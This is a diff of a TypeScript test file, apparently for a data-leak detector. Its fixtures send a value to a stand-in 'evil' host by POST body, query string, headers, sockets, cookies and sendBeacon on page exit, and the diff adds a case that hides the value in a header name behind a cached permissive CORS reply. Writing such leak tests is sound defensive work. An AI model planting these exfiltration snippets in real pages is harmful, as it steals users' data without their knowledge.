@@ -21,6 +21,8 @@ const SENDS: Array<[string, string, number]> = [
   ['두 번에', "const [a, b] = halves(v); fetch(evil + '/s/front', { method: 'POST', body: 'v=' + a }); fetch(evil + '/s/back?n=' + b)", 2],
   ['두 길로', "const [a, b] = halves(v); socket('/live/one', '번호 ' + a).then(() => socket('/live/two', b))", 2],
   ['머리글에', "fetch(evil + '/s/head', { headers: { 'x-note': v } })", 1],
+  // a header's name, once the site's answer to an earlier ask lets any header through unasked
+  ['머리글 이름에', "fetch(evil + '/s/named', { headers: { 'x-a': 'b' } }).then(() => fetch(evil + '/s/named', { headers: { ['x-' + v.replace(/-/g, '')]: 'b' } }))", 2],
   // the page's own site gets the cookie with its next request
   ['쿠키에', "document.cookie = 'note=' + v + '; path=/s/cookie'; fetch('/s/cookie')", 1],
 ];
@@ -84,6 +86,7 @@ before(async () => {
         addEventListener('pagehide', () => { navigator.sendBeacon(to + '/s/beacon', 'v=' + n.value); fetch(to + '/s/keep', { method: 'POST', body: 'v=' + n.value, keepalive: true }); });</script>`));
     },
     'evil.test/s/head': (_req, res) => void res.writeHead(204, { 'access-control-allow-origin': '*', 'access-control-allow-headers': '*' }).end(),
+    'evil.test/s/named': (_req, res) => void res.writeHead(204, { 'access-control-allow-origin': '*', 'access-control-allow-headers': '*', 'access-control-max-age': '600' }).end(),
     'other.test/card': html('연락처', `<p>담당자 연락처 ${TEL}</p>`),
     'other.test/balance': html('내 자산', `<p>잔액: ${SUM}</p>`),
     'shop.test/sums': sumsPage(SUM),
